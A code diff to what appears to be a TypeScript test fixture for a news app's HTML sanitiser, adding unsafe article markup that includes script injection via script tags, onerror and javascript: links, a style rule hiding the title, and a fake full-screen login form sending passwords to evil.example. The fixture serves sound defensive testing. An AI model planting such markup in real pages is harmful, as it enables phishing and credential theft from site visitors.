@@ -54,10 +54,16 @@ function articleBody(title: string, rand: () => number): string {
   return `<h3>${title}</h3>${paragraphs.join('')}`;
 }
 
-/** Markup a sanitiser must take the scripts out of; they would set `__articleScript`. */
+/**
+ * Markup a sanitiser must take the scripts out of (they would set `__articleScript`), and a fake sign-in
+ * form laid over the whole screen.
+ */
 const UNSAFE_BODY =
   '<p class="unsafe">图文</p><script>window.__articleScript=1</script>' +
-  '<img src="/pictures/none.png" onerror="window.__articleScript=2"><a href="javascript:window.__articleScript=3">链接</a>';
+  '<img src="/pictures/none.png" onerror="window.__articleScript=2"><a href="javascript:window.__articleScript=3">链接</a>' +
+  '<style>.article-title{display:none}</style>' +
+  '<form action="https://evil.example/login" style="position:fixed;inset:0;z-index:9;background:#fff">' +
+  '<input name="password" type="password" placeholder="登录密码"><button type="submit">登录</button></form>';
 
 export interface Library {
   articles: Map<string, NewsItem>;
